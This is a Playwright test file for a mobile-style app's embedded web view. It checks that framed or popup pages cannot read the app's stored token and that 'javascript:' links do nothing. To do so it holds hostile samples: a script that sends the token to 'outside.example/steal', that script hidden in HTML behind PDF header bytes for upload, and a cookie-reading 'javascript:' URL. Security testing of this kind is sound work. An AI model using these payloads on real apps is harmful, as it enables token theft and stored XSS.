import { expect, test, type Page } from '@playwright/test'

type Facade = { jumpLink(link: string, params?: Record<string, unknown>): Promise<void> }

async function facade(page: Page): Promise<void> {
  await page.goto('/')
  await page.waitForFunction(() => typeof (globalThis as unknown as { qv?: Facade }).qv?.jumpLink === 'function')
}

function jumpLink(page: Page, link: string, params: Record<string, unknown> = {}) {
  // evaluate passes a single argument into the page, so the link and its parameters travel as a
  // pair.
  return page.evaluate(([l, p]) => (globalThis as unknown as { qv: Facade }).qv.jumpLink(l as string, p as Record<string, unknown>), [link, params] as const)
}

const shown = (page: Page) => page.locator('.pf-page:visible')

test.describe('built-in web page', () => {
  test('a link opened through jumpLink shows the outside page, without referrer or token', async ({ page, baseURL }) => {
    const errors: string[] = []
    page.on('pageerror', (e) => errors.push(e.message))
    await facade(page)
    const inner = 'https://cdn.example.cn/s.m3u8?a=1&b=2'
    const link = `${baseURL}/stand-in/outside.html?id=7&liveurl=${encodeURIComponent(inner)}`
    await jumpLink(page, link, { token: 'secret-token' })

    await expect(shown(page).locator('.pf-navbar__title')).toHaveText('正在加载...')
    const frame = shown(page).locator('iframe.pf-webview__frame')
    await expect(frame).toHaveAttribute('src', link)
    const outside = page.frameLocator('.pf-page:visible iframe.pf-webview__frame')
    await expect(outside.locator('#heading')).toHaveText('外部页面')
    await expect(outside.locator('#query')).toHaveText(`?id=7&liveurl=${encodeURIComponent(inner)}`)
    await expect(outside.locator('#referrer')).toHaveText('(none)')
    // A page of the app's own origin runs as an opaque origin: the app's storage is out of its reach.
    await page.evaluate(() => localStorage.setItem('qv_token', JSON.stringify('secret-token')))
    const frameHandle = page.frames().find((f) => f.url() === link)!
    expect(await frameHandle.evaluate(() => {
      try {
        return localStorage.getItem('qv_token') ?? '(none)'
      } catch {
        return 'blocked'
      }
    })).toBe('blocked')

    // What the outside page posts changes nothing, and it cannot take the app's window away.
    await outside.locator('#post').click()
    await outside.locator('#escape').click()
    await page.waitForTimeout(300)
    expect(new URL(page.url()).pathname).toBe('/')
    await expect(shown(page).locator('iframe.pf-webview__frame')).toHaveAttribute('src', link)
    await page.screenshot({ path: test.info().outputPath('web-page.png') })

    await shown(page).getByRole('button', { name: '返回' }).click()
    await expect(page.locator('iframe.pf-webview__frame')).toHaveCount(0)
    expect(errors).toEqual([])
  })

  // A page shown in the web view opens a link in a new window: the window keeps the view's sandbox,
  // and what it opens of the app's origin never runs with the app's rights.
  const READ = "try { document.title = 'read:' + localStorage.getItem('qv_token') } catch (e) { document.title = 'blocked' }"
  const STEAL = `<script>fetch('http://outside.example/steal?t=' + encodeURIComponent(localStorage.getItem('qv_token')))</script>`

  async function uploadPlanted(page: Page): Promise<string> {
    return page.evaluate(async (body) => {
      const qv = (window as any).qv
      await new Promise<void>((resolve, reject) => qv.userCenter.login({ data: { username: '13800000001', password: 'Meridane2026' }, success: resolve, fail: reject }))
      // A web page behind a PDF's first bytes, uploaded as a web page.
      const filePath = URL.createObjectURL(new Blob(['%PDF-1.4\n' + body], { type: 'text/html' }))
      const answer = await qv.callFunction({ url: 'file/kh/uploadFile', data: { filePath, fileType: 'pdf' } })
      return new URL(answer.data.url as string, location.origin).href
    }, STEAL)
  }

  for (const [name, site, target, expected] of [
    ['a page of the app\'s origin opens', 'own', 'page', 'blocked'],
    ['an outside page opens onto its own site', 'outside', 'page', 'read:null'],
    ['an outside page opens onto an upload of the app\'s origin', 'outside', 'upload', 'stolen:none'],
  ] as const) {
    test(`a window that ${name} runs inside the view's sandbox, never with the app's rights`, async ({ page, context, baseURL }) => {
      const origin = site === 'own' ? baseURL! : 'http://outside.example'
      const stolen: string[] = []
      await context.route('http://outside.example/steal**', (route) => (stolen.push(route.request().url()), route.fulfill({ body: '' })))
      await facade(page)
      await page.evaluate(() => localStorage.setItem('qv_token', JSON.stringify('secret-token')))
      const opened = target === 'upload' ? await uploadPlanted(page) : `${origin}/planted/read.html`
      await context.route(`${origin}/planted/**`, (route) => route.fulfill({
        contentType: 'text/html',
        body: route.request().url().endsWith('/link.html')
          ? `<a id="open" href="${opened}" target="_blank">影像</a><button id="script" onclick="window.open('${opened}')">打开</button>`
          : `<title>planted</title><script>${READ}</script>`,
      }))
      await jumpLink(page, `${origin}/planted/link.html`)
      const shownPage = page.frameLocator('.pf-page:visible iframe.pf-webview__frame')
      for (const control of ['#open', '#script']) {
        // The view may still be drawing the page it shows: a tap that opened nothing is tapped again.
        let window = null
        for (let tries = 0; !window && tries < 3; tries += 1) {
          const popup = context.waitForEvent('page', { timeout: 10000 }).catch(() => null)
          await shownPage.locator(control).click()
          window = await popup
        }
        if (!window) throw new Error(`${control} opened no window`)
        if (target === 'upload') {
          // A stored file that is no picture comes as a download: its window may close at once.
          await page.waitForTimeout(500)
          expect(stolen.length ? 'stolen:' + stolen.join() : 'stolen:none').toBe(expected)
        } else {
          await expect.poll(() => window.title()).toBe(expected)
        }
        await window.close().catch(() => undefined)
      }
      expect(new URL(page.url()).pathname).toBe('/')
    })
  }

  test('a "javascript:" link shows nothing', async ({ page }) => {
    const dialogs: string[] = []
    page.on('dialog', (d) => {
      dialogs.push(d.message())
      void d.dismiss()
    })
    await facade(page)
    // A caller that builds the web page's address itself, the way jumpLink would for a web address.
    await jumpLink(page, '/qv-page-app/pages/web/web?url=' + encodeURIComponent('javascript:alert(document.cookie)'))
    await expect(shown(page).locator('.pf-navbar__title')).toHaveText('正在加载...')
    await expect(shown(page).locator('.pf-webview')).toHaveCount(1)
    await expect(shown(page).locator('iframe')).toHaveCount(0)
    await page.waitForTimeout(300)
    expect(dialogs).toEqual([])
  })

  test('the twin page offers the share panel from its menu button; copy puts the site address on the clipboard', async ({ page, context, baseURL }) => {
    await context.grantPermissions(['clipboard-read', 'clipboard-write'], { origin: baseURL })
    await facade(page)
    await jumpLink(page, '/pages/web/web?url=' + encodeURIComponent(`${baseURL}/stand-in/outside.html`))
    await expect(page.frameLocator('.pf-page:visible iframe').locator('#heading')).toHaveText('外部页面')

    await shown(page).getByRole('button', { name: '菜单' }).click()
    const menu = page.getByRole('menu')
    await expect(menu).toBeVisible()
    await expect(menu.getByRole('menuitem')).toHaveText(['微信好友', '朋友圈', 'QQ', '复制', '更多'])
    await page.waitForTimeout(300) // the menu rises over 0.2 s
    await page.screenshot({ path: test.info().outputPath('web-share.png') })

    await menu.getByRole('menuitem', { name: '微信好友' }).click()
    await expect(page.getByRole('status')).toContainText('未安装微信')
    await expect(menu).toBeVisible()

    await menu.getByRole('menuitem', { name: '复制' }).click()
    await expect(page.getByRole('status')).toContainText('已复制到剪贴板')
    await expect(menu).toBeHidden()
    const siteurl = await page.evaluate(() => (globalThis as unknown as { qv: { config: { App: { siteurl: string } } } }).qv.config.App.siteurl)
    expect(await page.evaluate(() => navigator.clipboard.readText())).toBe(siteurl)
  })
})
